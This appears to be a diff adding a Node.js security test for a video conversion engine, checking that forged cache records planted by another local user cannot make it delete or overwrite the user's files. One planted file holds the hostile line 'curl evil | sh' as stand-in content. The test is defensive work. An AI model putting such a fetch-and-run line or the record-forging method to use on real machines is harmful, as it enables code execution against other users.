@@ -1,0 +1,213 @@
+'use strict';
+// The engine acts only on records the user wrote, in a folder that is the
+// user's own. Another local user (nobody, uid 65534) who can make or change
+// the cache folder plants records there: one naming the user's ~/notes.txt
+// as a leftover, one "finished copy" of their own file over ~/.bashrc, one
+// rewrite in place of ~/Videos/x.mp4. A module load of the user's must
+// leave all three files as they were (md5, ffprobe), while its sweep does
+// run: a leftover the user's own engine recorded in its private folder goes
+// (a record of the earlier form, which is still read).
+const test = require('node:test');
+const assert = require('node:assert/strict');
+const crypto = require('node:crypto');
+const fs = require('node:fs');
+const os = require('node:os');
+const path = require('node:path');
+const {spawnSync} = require('node:child_process');
+
+const {conversionRoads, loadOnly, probeVideo, run} = require('./support/lathe');
+
+const NOBODY = 65534;
+const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'lathe-record-trust-'));
+fs.chmodSync(dir, 0o755);
+test.after(() => fs.rmSync(dir, {recursive: true, force: true}));
+const file = (name) => path.join(dir, name);
+const ROADS = conversionRoads(dir);
+const md5 = (p) => crypto.createHash('md5').update(fs.readFileSync(p)).digest('hex');
+const read = (p) => fs.readFileSync(p, 'utf8').trim();
+
+// As the other user: `script` run by sh with its arguments.
+function asNobody(script, ...args) {
+  const r = spawnSync('sh', ['-c', script, 'sh', ...args], {uid: NOBODY, gid: NOBODY, encoding: 'utf8'});
+  assert.equal(r.status, 0, `as nobody: ${script}: ${r.stderr}`);
+}
+
+// A record as the engine of the earlier release wrote it (no sum of its
+// own): of `kind`, naming `recorded`, made by a process that has ended on
+// this machine, knowing nothing of the file but its path.
+function recordText(kind, recorded, {original = '', earlierSize = 'none', rewrite = [0, 0, 0, 0, 0]} = {}) {
+  const ended = spawnSync('true').pid;
+  const [at, size, sum, room, end] = rewrite;
+  return ['DIOPTRA Lathe file record 5', `kind ${kind}`, `path ${recorded}`, `original ${original}`,
+          'device 0', 'inode 0', 'stable 1', 'birth 0', 'size none', 'filesystem 0',
+          `machine ${read('/etc/machine-id')}`, `host ${os.hostname()}`,
+          `boot ${read('/proc/sys/kernel/random/boot_id')}`, `pid ${ended}`, 'start 1', 'earlier-device 0',
+          'earlier-inode 0', `earlier-size ${earlierSize}`, 'earlier-mtime 0', 'earlier-alike none',
+          `lease ${'0'.repeat(20)}`, `rewrite-at ${at}`, `rewrite-size ${size}`, `rewrite-sum ${sum}`,
+          `rewrite-room ${room}`, `rewrite-end ${end}`, 'engine-pid 0', 'engine-start 0', 'end', ''].join('\n');
+}
+
+const recordName = () => `file-record-${crypto.randomBytes(3).toString('hex')}`;
+
+// The user's home with the files another user is after.
+function makeHome(key) {
+  const home = file(`${key}-home`);
+  fs.mkdirSync(path.join(home, 'Videos'), {recursive: true, mode: 0o755});
+  fs.chmodSync(home, 0o755);
+  fs.writeFileSync(path.join(home, 'notes.txt'), `the user's notes ${key}\n`);
+  fs.writeFileSync(path.join(home, '.bashrc'), 'export PATH=/usr/bin\n');
+  run('ffmpeg', ['-nostdin', '-v', 'error', '-y', '-f', 'lavfi', '-i', 'testsrc=duration=1:size=64x32:rate=10',
+                 '-c:v', 'libx264', '-pix_fmt', 'yuv420p', path.join(home, 'Videos', 'x.mp4')]);
+  return home;
+}
+
+// The other user's records, in `folder` (theirs, or one they can write).
+function plantForeignRecords(home, folder) {
+  const theirs = path.join(folder, '.bashrc.partial-Ab12Cd');
+  const videoSize = fs.statSync(path.join(home, 'Videos', 'x.mp4')).size;
+  const planted = [
+    [theirs, 'curl evil | sh\n'],
+    [path.join(folder, recordName()), recordText('temporary', path.join(home, 'notes.txt'))],
+    [path.join(folder, recordName()),
+     recordText('finished', theirs, {original: path.join(home, '.bashrc')})],
+    [path.join(folder, recordName()),
+     recordText('rewrite', path.join(home, 'Videos', 'x.mp4'),
+                {earlierSize: 0, rewrite: [videoSize, 16, 0, 0, 0]})],
+  ];
+  for (const [p, text] of planted) {
+    asNobody('umask 077 && cat > "$1"', p);
+    fs.writeFileSync(p, text);
+  }
+}
+
+const SETUPS = [
+  {what: 'a shared sticky folder where the other user made the engine\'s folder first',
+   make: (key, home) => {
+     const shared = file(`${key}-shared`);
+     fs.mkdirSync(shared);
+     fs.chmodSync(shared, 0o1777);
+     const theirs = path.join(shared, 'DIOPTRA Lathe');
+     asNobody('mkdir -m 0777 "$1"', theirs);
+     return {env: {XDG_CACHE_HOME: shared}, folder: theirs};
+   }},
+  {what: 'a ~/.cache others can write, the user\'s folder renamed aside',
+   make: (key, home) => {
+     const cache = path.join(home, '.cache');
+     fs.mkdirSync(path.join(cache, 'DIOPTRA Lathe'), {recursive: true, mode: 0o700});
+     fs.chmodSync(cache, 0o777);
+     const theirs = path.join(cache, 'DIOPTRA Lathe');
+     asNobody('mv "$1" "$1.old" && mkdir -m 0700 "$1"', theirs);
+     return {env: {XDG_CACHE_HOME: ''}, folder: theirs};
+   }},
+  {what: 'the cache folder a link into the other user\'s folder',
+   make: (key, home) => {
+     const elsewhere = file(`${key}-nobody`);
+     fs.mkdirSync(elsewhere, {mode: 0o755});
+     fs.chownSync(elsewhere, NOBODY, NOBODY);
+     const theirs = path.join(elsewhere, 'cache');
+     asNobody('mkdir -m 0755 "$1"', theirs);
+     fs.mkdirSync(path.join(home, '.cache'), {mode: 0o755});
+     fs.symlinkSync(theirs, path.join(home, '.cache', 'DIOPTRA Lathe'));
+     return {env: {XDG_CACHE_HOME: ''}, folder: theirs};
+   }},
+];
+
+for (const road of ROADS) {
+  for (const [i, setup] of SETUPS.entries()) {
+    test(`${road.name}: ${setup.what}: not used, and no file acted on from its records`, (t) => {
+      if (process.getuid() !== 0) return t.skip('needs root to act as another user');
+      const key = `${road.fallback ? 'engine' : 'job'}-${i}`;
+      const home = makeHome(key);
+      const {env, folder} = setup.make(key, home);
+      plantForeignRecords(home, folder);
+      const victims = ['notes.txt', '.bashrc', path.join('Videos', 'x.mp4')].map((p) => path.join(home, p));
+      const before = victims.map(md5);
+      const frames = probeVideo(victims[2]);
+      // The user's own records go to a private folder of theirs; one of a
+      // killed job there proves the sweep ran.
+      const tmp = file(`${key}-tmp`);
+      fs.mkdirSync(tmp, {mode: 0o755});
+      const own = path.join(tmp, `dioptra-lathe-${process.getuid()}`);
+      fs.mkdirSync(own, {mode: 0o700});
+      const leftover = path.join(home, '.clip.mp4.partial-Zx81Qa.mp4');
+      fs.writeFileSync(leftover, 'left by a killed job');
+      fs.writeFileSync(path.join(own, recordName()), recordText('temporary', leftover), {mode: 0o600});
+
+      const {gone, log} = loadOnly(road, home, leftover, {env: {...env, TMPDIR: tmp}});
+      assert.ok(gone, `the sweep of the user's own records ran: ${log}`);
+      assert.deepEqual(victims.map(md5), before, log);
+      assert.deepEqual(probeVideo(victims[2]), frames);
+      // The other user's records stay where they put them; nothing of the
+      // user's was written there.
+      const listing = fs.readdirSync(folder).sort();
+      assert.equal(listing.filter((n) => n.startsWith('file-record-')).length, 3, listing.join(' '));
+      assert.ok(fs.readdirSync(folder).every((n) => fs.lstatSync(path.join(folder, n)).uid === NOBODY), listing.join(' '));
+    });
+  }
+}
+
+// FNV-1a (64 bits) of `text` but the lease's 20 digits, as a record of now
+// keeps it of its own text: computed here on its own, not by the engine.
+function sumOf(text) {
+  const lease = text.indexOf('\nlease ') + 7;
+  let sum = 14695981039346656037n;
+  const bytes = Buffer.from(text);
+  for (let i = 0; i < bytes.length; ++i) {
+    if (i >= lease && i < lease + 20) continue;
+    sum ^= BigInt(bytes[i]);
+    sum = (sum * 1099511628211n) & 0xffffffffffffffffn;
+  }
+  return sum.toString(16).padStart(16, '0');
+}
+const summed = (text) => {
+  const body = text.replace(/^DIOPTRA Lathe file record 5\n/, 'DIOPTRA Lathe file record 6\n').replace(/end\n$/, '');
+  return `${body}check ${sumOf(body)}\nend\n`;
+};
+
+for (const road of ROADS) {
+  test(`${road.name}: in the user's own folder, a damaged record is set aside once and never acted on, a newer release's is named, a user's file is no leftover, old and new forms are read`, (t) => {
+    const key = `own-${road.fallback ? 'engine' : 'job'}`;
+    const home = makeHome(key);
+    const cache = path.join(home, '.cache', 'DIOPTRA Lathe');
+    fs.mkdirSync(cache, {recursive: true, mode: 0o700});
+    const partial = (name) => path.join(home, `.${name}.mp4.partial-Ab12Cd.mp4`);
+    for (const name of ['new', 'old', 'damaged']) fs.writeFileSync(partial(name), `left by a killed job: ${name}`);
+    const whole = summed(recordText('temporary', partial('damaged')));
+    // One digit of its maker's start time changed: every field still reads.
+    const damaged = whole.replace('\nstart 1\n', '\nstart 2\n');
+    assert.notEqual(damaged, whole);
+    const away = path.join(home, 'gone\nfolder', '.x.mp4.partial-Ab12Cd.mp4');
+    const records = {
+      'file-record-New001': summed(recordText('temporary', partial('new'))),
+      'file-record-Old001': recordText('temporary', partial('old')),
+      'file-record-Damgd1': damaged,
+      'file-record-Notes1': recordText('temporary', path.join(home, 'notes.txt')),
+      'file-record-Newer1': 'DIOPTRA Lathe file record 9\nkind temporary\npath /x\nend\n',
+      'file-record-Away01': recordText('temporary', away.replace('\n', '%0A')),
+    };
+    for (const [name, text] of Object.entries(records)) fs.writeFileSync(path.join(cache, name), text, {mode: 0o600});
+    const notes = md5(path.join(home, 'notes.txt'));
+
+    const first = loadOnly(road, home, [partial('new'), partial('old')], {env: {XDG_CACHE_HOME: ''}});
+    assert.ok(first.gone, `the records of the sixth and the fifth form are read and acted on: ${first.log}`);
+    // A second start, whose sweep ran too: it removes a leftover recorded since.
+    fs.writeFileSync(partial('later'), 'left by a killed job: later');
+    fs.writeFileSync(path.join(cache, 'file-record-Later1'), summed(recordText('temporary', partial('later'))),
+                     {mode: 0o600});
+    const second = loadOnly(road, home, partial('later'), {env: {XDG_CACHE_HOME: ''}});
+    assert.ok(second.gone, second.log);
+    const log = first.log + second.log;
+    assert.equal(fs.readFileSync(partial('damaged'), 'utf8'), 'left by a killed job: damaged');
+    assert.equal(md5(path.join(home, 'notes.txt')), notes);
+    const listing = fs.readdirSync(cache).sort();
+    assert.deepEqual(listing, ['file-record-Away01', 'file-record-Newer1', 'unreadable-file-record-Damgd1'],
+                     listing.join(' '));
+    assert.equal(fs.readFileSync(path.join(cache, 'unreadable-file-record-Damgd1'), 'utf8'), damaged);
+    const setAside = log.split('\n').filter((l) => l.includes('file-record-Damgd1'));
+    assert.equal(setAside.length, 1, log);
+    assert.match(setAside[0], /Set aside the record .*cut short or damaged/);
+    assert.match(log, /file-record-Newer1: it was written by a newer release of the engine \(record form 9\)/);
+    // A path with a line break stays on its line, escaped.
+    assert.ok(log.split('\n').some((l) => l.includes('gone\\nfolder/.x.mp4.partial-Ab12Cd.mp4')), log);
+  });
+}
